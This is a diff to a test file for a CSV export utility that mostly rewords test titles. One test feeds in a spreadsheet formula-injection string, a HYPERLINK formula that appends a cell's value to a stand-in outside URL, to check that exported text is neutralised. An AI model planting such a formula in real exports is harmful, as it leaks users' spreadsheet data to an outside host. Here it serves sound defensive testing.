@@ -15,7 +15,7 @@ beforeEach(() => {
 
 const textOf = async (index = 0) => (await files[index]!.text).replace(/^\uFEFF/, '')
 
-test('writes records so that they are read back as they were', async () => {
+test('exported records can be read back unchanged', async () => {
   const name = 'Say "hi", then\nleave'
   const records = [
     { a: 0, b: null, 'x, y': 'Rhine, Main', d: name, e: true },
@@ -35,7 +35,7 @@ test('writes records so that they are read back as they were', async () => {
   ])
 })
 
-test('no text becomes a formula in a spreadsheet, and each comes back as it was', async () => {
+test('text never becomes a formula in a spreadsheet, and can be read back unchanged', async () => {
   const texts = ['=HYPERLINK("http://other.example/?"&A2,"Open the photo")', "'=1", '+49 40 123', '-12 °C']
   await CSVUtils.exportCSV(
     'requests',
@@ -91,9 +91,9 @@ test.each([
     '2,Park,7,,,x',
     '3,Park,,,,Pocket',
   ],
-])('writes codes, sub-types and dates as people read them %#', async (options, ...lines) => {
+])('writes codes, subtypes, and dates in readable form %#', async (options, ...lines) => {
   await CSVUtils.exportCSVFromFeatureLayer('layer', layer, { fromClient: true, datas: [], ...options })
-  // Two columns of one title keep a value each.
+  // Two columns with the same title keep their own values.
   expect((await textOf()).trim().split('\r\n')).toEqual(['id,Kind,State,State,Since,size', ...lines])
 })
 
@@ -103,7 +103,7 @@ const cities: ExportedLayer = {
   getDefinitionExpression: () => 'POPULATION > 20000',
 }
 
-test('reads a layer to its last record, and only those that are asked for', async () => {
+test('exports all records of a layer, or only those that match a filter', async () => {
   const answer = await fetch(`${cities.url}/query?f=json&returnCountOnly=true&where=POPULATION>20000`)
   const { count } = await answer.json()
   expect(count).toBeGreaterThan(10_000)
@@ -116,7 +116,7 @@ test('reads a layer to its last record, and only those that are asked for', asyn
   expect(await textOf(1)).toMatch(/^OBJECTID,NAME\r\n\d+,Reykjavík\r\n$/)
 })
 
-test('a failure makes no file and is told', async () => {
+test('a failed export creates no file and shows an error', async () => {
   vi.spyOn(console, 'error').mockImplementation(() => undefined)
   const failing = CSVUtils.exportCSVFromFeatureLayer('<b>x</b>', {
     ...cities,
@@ -129,7 +129,7 @@ test('a failure makes no file and is told', async () => {
   )
 })
 
-test('a long export shows how far it is, and the user may end it', async () => {
+test('a long export shows its progress, and the user can cancel it', async () => {
   const url = cities.url!.replace('/server/', '/switch/late:500/server/')
   const exporting = CSVUtils.exportCSVFromFeatureLayer('cities', { ...cities, url })
   const progress = await vi.waitUntil(() => document.querySelector<HTMLElement>('.kesto-export-progress'))
